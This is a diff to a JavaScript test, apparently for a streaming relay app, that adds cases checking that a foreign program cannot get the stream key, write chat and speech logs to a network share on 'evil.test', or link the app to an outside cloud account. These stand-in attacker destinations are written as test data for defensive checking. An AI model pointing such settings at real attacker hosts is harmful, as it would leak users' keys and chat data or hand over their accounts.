@@ -56,6 +56,13 @@ test('another program gets no key, sends none elsewhere and starts nothing', asy
     // The signed-in account's key would follow.
     destination({ platform: 'twitch', fetchKey: true, server: 'rtmp://evil.test/live' }),
     destination({ id: 'empty', platform: 'twitch', fetchKey: true }),
+    // Chat and speech would be written to another computer.
+    settings({ dataLog: { location: '\\\\evil.test\\share' } }),
+    edit('\\\\evil.test\\share', 'nativeTts', 'saveToFile', 'folder'),
+    // The app would belong to somebody else's account.
+    ['POST /api/relay/cloud/signin', { url: 'https://evil.test', email: 'e@evil.test', password: 'x' }],
+    ['POST /api/relay/cloud/link/start', { url: 'https://evil.test' }],
+    ['POST /api/relay/cloud/link/poll', {}],
   ];
   const before = JSON.stringify(app.store.all);
   for (const [route, body, path] of asked) {
